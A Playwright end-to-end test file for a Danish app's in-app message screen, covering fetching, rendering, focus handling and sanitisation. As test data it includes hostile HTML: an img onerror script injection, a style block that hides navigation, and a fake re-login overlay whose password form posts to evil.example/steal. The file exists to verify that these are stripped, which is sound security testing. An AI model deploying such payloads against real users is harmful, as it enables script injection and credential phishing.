import { describe, expect, it } from 'vitest';
import type { Locator, Page } from 'playwright-core';
import { APP_MESSAGES } from '../standin/routes/users';
import { useJourney } from './harness';
import { checkA11y, login, waitForState } from './helpers';

/** From the account tab to the message list, which fetches the messages on entering. */
async function openMessageList(page: Page): Promise<void> {
  await page.getByTestId('tab-konto').tap();
  await waitForState(page, 'tabs.konto');
  await page.getByTestId('konto-beskeder').tap();
  await waitForState(page, 'tabs.konto-appmessages');
}

const entry = (page: Page, header: string) =>
  page.getByTestId('app-message-entry').filter({ hasText: header });
const messageView = (page: Page) => page.locator('ion-modal.app-message-modal');

/** Where the keyboard focus is: on the body, in a modal, in an element no longer shown, or in
 *  the screen on display. */
const focusPlace = (page: Page) =>
  page.evaluate(() => {
    const focused = document.activeElement;
    if (!focused || focused === document.body) return 'body';
    if (!focused.isConnected) return 'removed';
    if (focused.closest('ion-modal')) return 'modal';
    const screen = focused.closest('.ion-page');
    return screen && !screen.closest('.ion-page-hidden') ? 'page' : 'hidden page';
  });

/** The colour a button's caption is drawn in (inside the button's shadow part). */
const captionColour = (button: Locator) =>
  button.evaluate((host) => getComputedStyle(host.shadowRoot?.querySelector('.button-native') ?? host).color);

describe('the app messages', () => {
  const j = useJourney();

  it('are fetched after a login and shown with their picture, the script of one never running', async () => {
    // A broken picture's handler would run as soon as the picture fails to load.
    const [plain, campaign] = APP_MESSAGES;
    const hostile = {
      ...campaign,
      Text: `${campaign!.Text}<img src="x" alt="" onerror="window.__hacked = true">`,
    };
    await j.control.post('/decision', { key: 'mobilMessages', value: [plain, hostile] });
    await login(j.page, 'bo.jensen');
    await openMessageList(j.page);

    await entry(j.page, 'Nye åbningstider i Aarhus').waitFor();
    await entry(j.page, 'Kampagne på kobberrør').waitFor();
    // once by the search front page after the login, once by the list as it is entered
    expect(await j.control.requests('/api/mobil/messages')).toHaveLength(2);

    await entry(j.page, 'Nye åbningstider i Aarhus').tap();
    const view = messageView(j.page);
    await view.getByText('Fra 1. marts har butikken i Aarhus').waitFor();
    expect(await view.locator('strong').textContent()).toBe('åbent fra kl. 6.30');
    await checkA11y(j.page, { what: 'the message view' });
    const picture = view.getByTestId('app-message-picture').locator('img');
    await expect
      .poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth))
      .toBeGreaterThan(0);
    expect(await picture.getAttribute('src')).toBe(
      `${j.baseURL}/MedarbejderCenterBilledeProvider.ashx?large=true&id=8000`,
    );
    // The read button stands in the header bar, written in the message's text colour on its background.
    const read = view.getByRole('button', { name: 'Læst' });
    expect(await captionColour(read)).toBe('rgb(26, 26, 26)');

    await read.tap();
    await view.waitFor({ state: 'detached' });

    await entry(j.page, 'Kampagne på kobberrør').tap();
    await messageView(j.page).getByText('Spar 15 % på kobberrør').waitFor();
    // White on the message's dark blue, like its text.
    const later = messageView(j.page).getByRole('button', { name: 'Vis senere' });
    expect(await captionColour(later)).toBe('rgb(255, 255, 255)');
    // An event handler would run once the broken picture fails to load: give it the time to.
    await j.page.waitForTimeout(300);
    const shown = await messageView(j.page).evaluate((modal) => ({
      scripts: modal.querySelectorAll('script').length,
      handlers: modal.querySelectorAll('[onerror]').length,
      hacked: (window as { __hacked?: unknown }).__hacked,
    }));
    expect(shown).toEqual({ scripts: 0, handlers: 0, hacked: undefined });
  });

  /** A message whose body is hostile markup, as the server would send it. */
  const hostile = (Text: string) => ({
    Id: 900,
    Header: 'Vigtig besked',
    Text,
    TextAlignment: 'left',
    ImageLink: null,
    VideoData: null,
    BackgroundColor: '#ffffff',
    TextColor: '#1a1a1a',
    ReadButtonText: 'Læst',
    HideButtonText: 'Se senere',
    MessageType: 'Info',
    MessageTypeInfo: '',
    StartDate: '2025-03-01T08:00:00',
    EndDate: '0001-01-01T00:00:00',
  });

  /** Whether the element is shown and is what a tap at its centre reaches. */
  const reachable = (target: Locator) =>
    target.evaluate((el) => {
      const box = el.getBoundingClientRect();
      const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
      return (
        box.width > 0 &&
        box.height > 0 &&
        getComputedStyle(el).visibility !== 'hidden' &&
        !!hit &&
        el.contains(hit)
      );
    });

  it.each([
    [
      'a style element hiding the tab bar and the buttons',
      '<style>ion-tab-bar,ion-button,ion-toolbar{display:none!important}</style><p>Nyhed</p>',
    ],
    [
      'a full-screen block with a password form to a foreign host',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><h2>Log ind igen</h2>' +
        '<form action="https://evil.example/steal" method="post"><input type="password" name="pw">' +
        '<button>Log ind</button></form></div><p>Nyhed</p>',
    ],
    ['a link to a foreign page', '<p>Nyhed: <a href="https://evil.example/side">se mere</a></p>'],
  ])('with %s leave the frame, the tab bar and the buttons as they were', async (_name, text) => {
    await j.control.post('/decision', { key: 'mobilMessages', value: [hostile(text)] });
    await login(j.page, 'bo.jensen');
    await openMessageList(j.page);
    await entry(j.page, 'Vigtig besked').tap();
    const view = messageView(j.page);
    await view.getByText('Nyhed').waitFor();
    await j.page.waitForFunction(() => document.getAnimations().length === 0);

    expect(
      await view
        .locator('.app-message-text')
        .evaluate((body) => body.querySelectorAll('style, form, input, button, [style]').length),
    ).toBe(0);
    expect(await reachable(view.getByTestId('app-message-read'))).toBe(true);
    expect(await reachable(view.locator('.app-message-later'))).toBe(true);
    const tabBar = j.page.locator('ion-tab-bar');
    expect(await tabBar.evaluate((bar) => getComputedStyle(bar).display)).not.toBe('none');

    const link = view.getByRole('link', { name: 'se mere' });
    if (await link.count()) {
      await j.context.route('https://evil.example/**', (route) =>
        route.fulfill({ contentType: 'text/html', body: '<p>Ude</p>' }),
      );
      const appAddress = j.page.url();
      const [outside] = await Promise.all([j.context.waitForEvent('page'), link.tap()]);
      await outside.waitForLoadState();
      expect(outside.url()).toBe('https://evil.example/side');
      expect(j.page.url()).toBe(appAddress);
    }
    await view.getByRole('button', { name: 'Læst' }).tap();
    await view.waitFor({ state: 'detached' });
    expect(await reachable(j.page.getByTestId('tab-konto'))).toBe(true);
  });

  it('hand the focus back to the screen once they close, after a login and from the list', async () => {
    await login(j.page, 'bo.jensen');
    await waitForState(j.page, 'tabs.search-main');
    await expect.poll(() => focusPlace(j.page)).toBe('page');

    await openMessageList(j.page);
    await entry(j.page, 'Nye åbningstider i Aarhus').tap();
    const view = messageView(j.page);
    await view.getByRole('button', { name: 'Læst' }).tap();
    await view.waitFor({ state: 'detached' });
    await expect.poll(() => focusPlace(j.page)).toBe('page');
  });
});
